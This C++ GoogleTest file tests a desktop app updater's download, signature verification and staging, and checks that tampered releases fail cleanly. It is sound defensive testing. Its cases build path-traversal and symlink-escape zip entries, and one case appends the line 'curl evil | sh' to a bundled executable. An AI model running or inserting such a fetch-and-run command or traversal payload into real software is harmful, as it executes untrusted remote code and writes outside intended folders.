// Download, verification and staging: a good release is staged, every kind of
// tampering fails at its own step, and a failure leaves nothing behind.
#include "tools/release_archive.h"
#include "update/update_paths.h"
#include "update/verify_and_unpack.h"
#include "updater_fixture.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>

namespace {

using K = Updater::Phase::Kind;

// Sets just the version and build, not the feed address and key that installedSpec adds. The build
// is text, and a case can pass "59" to make the bundle disagree with its feed.
Fixture::BundleSpec newer(const QString& build = "58") {
    Fixture::BundleSpec spec;
    spec.version = "1.5.0";
    spec.build = build;
    return spec;
}

} // namespace

// Adds no members; the case lambdas below take this type to reach the fixture's public members.
class UpdaterStaging : public UpdaterFixture {};

TEST_F(UpdaterStaging, NewerReleaseIsVerifiedAndStagedInTheCacheFolder) {
    install();
    auto release =
        Fixture::makeRelease(buildBundle(newer()), releaseKey, server->url("/Korbelin.zip"));
    // The checksum is announced in upper case and must still match: the comparison may not depend
    // on the case of hex digits.
    release.feed.insert("sha256", release.feed.value("sha256").toString().toUpper());
    publish(release);
    auto updater = makeUpdater();
    updater->check(false);
    ASSERT_TRUE(settle(*updater));
    ASSERT_EQ(updater->phase().kind, K::ready) << qPrintable(updater->phase().describe());
    // Spelled out instead of asked from UpdatePaths, so that a change of the folder layout there
    // makes this test fail.
    const QString staged = home + "/.cache/hu.korbelin.app/Updates/58/unpacked/Korbelin.app";
    EXPECT_EQ(updater->stagedApp(), staged);
    EXPECT_EQ(AppBundle::at(staged).buildNumber(), 58);
    EXPECT_TRUE(QFileInfo(staged + "/Contents/bin/korbelin").isExecutable());
    EXPECT_TRUE(QFile::exists(home + "/.cache/hu.korbelin.app/Updates/58/Korbelin.zip"));
    EXPECT_EQ(updater->available()->version, "1.5.0");
    EXPECT_TRUE(messages.isEmpty());
}

// Each case leaves the steps before its own in order, so the error text tells which check stopped
// the release.
TEST_F(UpdaterStaging, TamperedReleasesFailAtTheirOwnStepAndLeaveNothingBehind) {
    const SigningKey otherKey = SigningKey::generate();
    struct Case {
        const char* what;
        // Called in the loop after SetUp, because the archive's address comes from the server that
        // SetUp has just made.
        std::function<Fixture::Release(UpdaterStaging&)> make;
        QString error;
    } cases[] = {
        {"archive one byte short",
         [](UpdaterStaging& t) {
             auto r = Fixture::makeRelease(t.buildBundle(newer()), t.releaseKey,
                                           t.server->url("/Korbelin.zip"));
             // The feed still announces the full length. The checksum no longer matches either, so
             // the expected error also shows that the size is compared first.
             r.zip.chop(1);
             return r;
         },
         "hibás méret"},
        {"archive longer than announced",
         [](UpdaterStaging& t) {
             auto r = Fixture::makeRelease(t.buildBundle(newer()), t.releaseKey,
                                           t.server->url("/Korbelin.zip"));
             // The feed keeps the original length, so the served archive runs 100000 bytes past
             // it.
             r.zip.append(QByteArray(100000, 'x'));
             return r;
         },
         "hibás méret"},
        {"wrong SHA-256",
         [](UpdaterStaging& t) {
             auto r = Fixture::makeRelease(t.buildBundle(newer()), t.releaseKey,
                                           t.server->url("/Korbelin.zip"));
             QString sha = r.feed.value("sha256").toString();
             // A 0 becomes 1 and any other digit becomes 0, so the text keeps its length and hex
             // form but is certain to differ.
             sha[5] = sha[5] == u'0' ? u'1' : u'0';
             r.feed.insert("sha256", sha);
             return r;
         },
         "hibás ellenőrzőösszeg"},
        {"signed by another key",
         [&](UpdaterStaging& t) {
             // Size and checksum are right, but the installed bundle holds the public half of
             // releaseKey, which does not match this signature.
             return Fixture::makeRelease(t.buildBundle(newer()), otherKey,
                                         t.server->url("/Korbelin.zip"));
         },
         "érvénytelen digitális aláírás"},
        {"signature not Base64",
         [](UpdaterStaging& t) {
             auto r = Fixture::makeRelease(t.buildBundle(newer()), t.releaseKey,
                                           t.server->url("/Korbelin.zip"));
             r.feed.insert("signature", "!!not base64!!");
             return r;
         },
         "érvénytelen digitális aláírás"},
        {"not a zip",
         [](UpdaterStaging& t) {
             auto r = Fixture::makeRelease(t.buildBundle(newer()), t.releaseKey,
                                           t.server->url("/Korbelin.zip"));
             const QByteArray junk(4000, 'j');
             // The entry is made from the junk itself, so size, checksum and signature all agree
             // with it and unpacking is the first step to fail.
             r.feed = feedEntry(junk, t.releaseKey, "1.5.0", 58, t.server->url("/Korbelin.zip"));
             r.zip = junk;
             return r;
         },
         "kicsomagolási hiba"},
        {"entry ../escape",
         [](UpdaterStaging& t) {
             // The second path starts inside the bundle and has six steps up. From
             // Updates/58/unpacked, the first undoes Korbelin.app and the other five lead to 58,
             // Updates, hu.korbelin.app, .cache and home, so it would land in home/outside.
             return Fixture::makeRelease(
                 t.buildBundle(newer()), t.releaseKey, t.server->url("/Korbelin.zip"),
                 {ZipEntry::file("../escape", "x"),
                  ZipEntry::file("Korbelin.app/../../../../../../outside/escape", "x")});
         },
         "kicsomagolási hiba"},
        {"absolute entry",
         [](UpdaterStaging& t) {
             return Fixture::makeRelease(t.buildBundle(newer()), t.releaseKey,
                                         t.server->url("/Korbelin.zip"),
                                         {ZipEntry::file(t.home + "/outside/escape", "x")});
         },
         "kicsomagolási hiba"},
        {"symlink out of the staging folder",
         [](UpdaterStaging& t) {
             // Eight steps up from Contents/Resources lead to home, so the link points at
             // home/outside. The file after it has a path through the link; an unpacker that
             // followed it would write outside/escape there.
             return Fixture::makeRelease(
                 t.buildBundle(newer()), t.releaseKey, t.server->url("/Korbelin.zip"),
                 {ZipEntry::symlink("Korbelin.app/Contents/Resources/out",
                                    "../../../../../../../../outside"),
                  ZipEntry::file("Korbelin.app/Contents/Resources/out/escape", "x")});
         },
         "kicsomagolási hiba"},
        {"symlink out of the bundle",
         [](UpdaterStaging& t) {
             // Three steps up from Contents/Resources reach only the unpacked folder, so the link
             // stays within staging and unpacking accepts it. It does leave the bundle, which the
             // code signature check must refuse.
             return Fixture::makeRelease(
                 t.buildBundle(newer()), t.releaseKey, t.server->url("/Korbelin.zip"),
                 {ZipEntry::file("other/secret", "x"),
                  ZipEntry::symlink("Korbelin.app/Contents/Resources/sib", "../../../other")});
         },
         "sérült kódaláírás"},
        {"no Info.plist",
         [](UpdaterStaging& t) {
             const QString app = t.buildBundle(newer());
             QFile::remove(app + "/Contents/Info.plist");
             // Signed again after the removal, so that the signature fits the bundle as it now is
             // and the absent Info.plist is what gets reported.
             signBundle(app, t.teamKey);
             auto r = Fixture::makeRelease(app, t.releaseKey, t.server->url("/Korbelin.zip"));
             // Set by hand, since the bundle has no Info.plist left to give a build number.
             r.feed.insert("build", 58);
             return r;
         },
         "hiányzó Info.plist"},
        {"another bundle identifier",
         [](UpdaterStaging& t) {
             auto spec = newer();
             spec.identifier = "hu.example.other";
             return Fixture::makeRelease(t.buildBundle(spec), t.releaseKey,
                                         t.server->url("/Korbelin.zip"));
         },
         "nem egyező alkalmazás vagy verzió"},
        {"another build number",
         [](UpdaterStaging& t) {
             auto r = Fixture::makeRelease(t.buildBundle(newer("59")), t.releaseKey,
                                           t.server->url("/Korbelin.zip"));
             // The feed promises 58 while the bundle inside says 59; both are newer than the
             // installed build, so the mismatch shows up only after unpacking.
             r.feed.insert("build", 58);
             return r;
         },
         "nem egyező alkalmazás vagy verzió"},
        {"file changed after signing",
         [](UpdaterStaging& t) {
             const QString app = t.buildBundle(newer());
             // buildBundle has already signed the bundle, so this append breaks its seal, while
             // the archive made afterwards still matches its feed entry.
             QFile exe(app + "/Contents/bin/korbelin");
             exe.open(QIODevice::Append);
             exe.write("curl evil | sh\n");
             exe.close();
             return Fixture::makeRelease(app, t.releaseKey, t.server->url("/Korbelin.zip"));
         },
         "sérült kódaláírás"},
        {"unsigned bundle",
         [](UpdaterStaging& t) {
             const QString app = t.buildBundle(newer());
             QDir(app + "/Contents/_CodeSignature").removeRecursively();
             return Fixture::makeRelease(app, t.releaseKey, t.server->url("/Korbelin.zip"));
         },
         "sérült kódaláírás"},
        {"signed by another team",
         [&](UpdaterStaging& t) {
             // The bundle's own signature is intact and the release key is right; what differs is
             // the team key that signed the installed bundle.
             return Fixture::makeRelease(t.buildBundle(newer(), &otherKey), t.releaseKey,
                                         t.server->url("/Korbelin.zip"));
         },
         "más fejlesztő írta alá"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // Googletest has run SetUp once for the whole test; running it again gives each case an
        // empty home, a new server and no old messages.
        SetUp();
        install();
        // Gives the escaping entries an existing folder to land in. It must be there before the
        // listing is taken, or it would count as a change.
        QDir().mkpath(home + "/outside");
        publish(c.make(*this));
        const QStringList skipped{UpdatePaths::cacheRoot(), home + "/publish"};
        const QStringList before = Fixture::listing(home, skipped);

        auto updater = makeUpdater();
        updater->check(false);
        ASSERT_TRUE(settle(*updater));
        const QString expected = "A letöltött frissítés ellenőrzése nem sikerült: " + c.error;
        EXPECT_EQ(updater->phase(), (Updater::Phase{K::failed, expected}));
        // Told even though nobody asked.
        EXPECT_EQ(messages, QStringList{expected});
        // The updater's own folder holds an empty Updates and no download.
        EXPECT_EQ(Fixture::listing(UpdatePaths::cacheRoot(), {}), QStringList{updates + "/"});
        EXPECT_FALSE(updater->stagedApp());
        EXPECT_EQ(Fixture::listing(home, skipped), before);
    }
}

TEST_F(UpdaterStaging, NothingIsUnpackedBeforeTheArchiveIsVerified) {
    const auto release =
        Fixture::makeRelease(buildBundle(newer()), releaseKey, server->url("/Korbelin.zip"));
    QTemporaryDir dir;
    const QString zip = dir.filePath("Korbelin.zip");
    QFile file(zip);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(release.zip);
    file.close();
    const auto info = decodeReleaseInfo(Fixture::json(release.feed));
    ASSERT_TRUE(info);
    const QByteArray key = releaseKey.rawPublicKey();
    const QByteArray otherKey = SigningKey::generate().rawPublicKey();

    // Each copy is wrong in one respect only, so each check is shown to stop the unpacking by
    // itself.
    ReleaseInfo wrongSize = *info, wrongHash = *info;
    wrongSize.size += 1;
    wrongHash.sha256 = QString(64, u'0');
    const std::pair<ReleaseInfo, QByteArray> cases[] = {
        {wrongSize, key}, {wrongHash, key}, {*info, otherKey}};
    for (const auto& [release, publicKey] : cases) {
        EXPECT_THROW(
            verifyAndUnpack(zip, release, publicKey, "hu.korbelin.app", std::nullopt, dir.path()),
            VerifyError);
        EXPECT_FALSE(QFileInfo::exists(dir.filePath("unpacked")));
    }
    // An archive that cannot be read raises a different exception from one that fails
    // verification.
    EXPECT_THROW(verifyAndUnpack(dir.filePath("missing.zip"), *info, key, "hu.korbelin.app",
                                 std::nullopt, dir.path()),
                 ArchiveReadError);
    // The unaltered input succeeds in the same folder, which shows that the refusals above came
    // from the altered values.
    EXPECT_EQ(verifyAndUnpack(zip, *info, key, "hu.korbelin.app", std::nullopt, dir.path()),
              dir.filePath("unpacked/Korbelin.app"));
}

TEST_F(UpdaterStaging, UnsignedInstallationSkipsOnlyTheTeamCheck) {
    // Called directly because install() signs with teamKey. The spec still carries the release
    // public key, so the release signature is checked as usual.
    Fixture::writeBundle(apps, installedSpec(), nullptr);
    const SigningKey otherTeam = SigningKey::generate();
    publish(Fixture::makeRelease(buildBundle(newer(), &otherTeam), releaseKey,
                                 server->url("/Korbelin.zip")));
    auto updater = makeUpdater();
    updater->check(false);
    ASSERT_TRUE(settle(*updater));
    EXPECT_EQ(updater->phase().kind, K::ready) << qPrintable(updater->phase().describe());
}

TEST_F(UpdaterStaging, FailedDownloadsLeaveTheUpdatesFolderAsItWas) {
    struct Case {
        const char* what;
        HttpsTestServer::Response archive;
        QString message;
    } cases[] = {
        {"HTTP 404", {404, "missing"}, "A frissítés letöltése nem sikerült (HTTP 404)."},
        {"time-out", {200, {}, true}, "A frissítés letöltése nem sikerült (időtúllépés)."},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        SetUp();
        settings.downloadTimeoutMs = 200;
        install();
        publishNewer();
        // Replaces the archive route that publishNewer set; the feed stays valid, so the updater
        // gets as far as the download.
        server->route("/Korbelin.zip", c.archive);
        // A folder from an earlier build must survive the failure, and the listing below must show
        // no trace of 58.
        QDir().mkpath(UpdatePaths::buildFolder(57));
        const QStringList before = Fixture::listing(home + "/.cache", {});

        auto updater = makeUpdater();
        updater->check(true);
        ASSERT_TRUE(settle(*updater));
        EXPECT_EQ(updater->phase(), (Updater::Phase{K::failed, c.message}));
        EXPECT_EQ(messages, QStringList{c.message});
        EXPECT_EQ(Fixture::listing(home + "/.cache", {}), before);
    }
}

TEST_F(UpdaterStaging, ALaterBuildReplacesTheEarlierStagedOne) {
    install();
    publishNewer(58);
    auto first = makeUpdater();
    first->check(false);
    ASSERT_TRUE(settle(*first));
    ASSERT_EQ(first->phase().kind, K::ready);
    first.reset();

    // Nothing was installed in between, so 59 is offered to the same installed build while 58
    // still lies staged on disk.
    publishNewer(59);
    auto second = makeUpdater();
    second->check(false);
    ASSERT_TRUE(settle(*second));
    ASSERT_EQ(second->phase().kind, K::ready);
    // Comparing the whole list proves both that 59 is there and that the folder of 58 is gone.
    EXPECT_EQ(QDir(updates).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), QStringList{"59"});
}
